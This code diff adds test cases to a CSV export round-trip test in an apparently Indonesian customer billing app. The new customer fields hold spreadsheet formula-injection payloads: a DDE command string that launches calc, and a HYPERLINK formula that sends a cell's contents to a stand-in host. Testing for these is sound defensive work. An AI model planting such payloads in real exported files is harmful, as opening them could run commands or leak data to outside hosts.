@@ -118,6 +118,9 @@ test('a customer export reads back as the same customers', () => {
   const pelanggan = [
     p({ nama: 'Budi "Bud" Santoso', pppoe: 'budi1', telepon: '6281234567890', hargaPaket: 150000, lokasi: 'Blok A', alamat: 'Jl. Mawar; No 1\nRT 2', tglDaftar: '2025-03-09', tglTagihan: 9, catatan: '- pasang ulang' }),
     p({ nama: '=Cici', pppoe: 'cici', hargaPaket: 175000, lokasi: 'Blok B', tglDaftar: '2024-12-31', tglTagihan: 31 }),
+    // formulas that start like a negative number, and texts that look guarded already
+    p({ nama: "-2+3+cmd|' /C calc'!A0", pppoe: '-', alamat: '-1+HYPERLINK("https://contoh.test/?"&B2,"Klik")', catatan: "'=sudah dijaga", lokasi: "'-5", tglDaftar: '2025-01-01' }),
+    p({ nama: '-5', pppoe: '+62', alamat: '@x', catatan: '\rcmd', lokasi: 'Umum', telepon: '12,5', tglDaftar: '2025-01-02' }),
   ];
   const kembali = bacaImporTeks(csv(barisPelanggan({ pelanggan, paket: PAKET })), PAKET, HARI).map((b) => b.isian);
   assert.deepEqual(
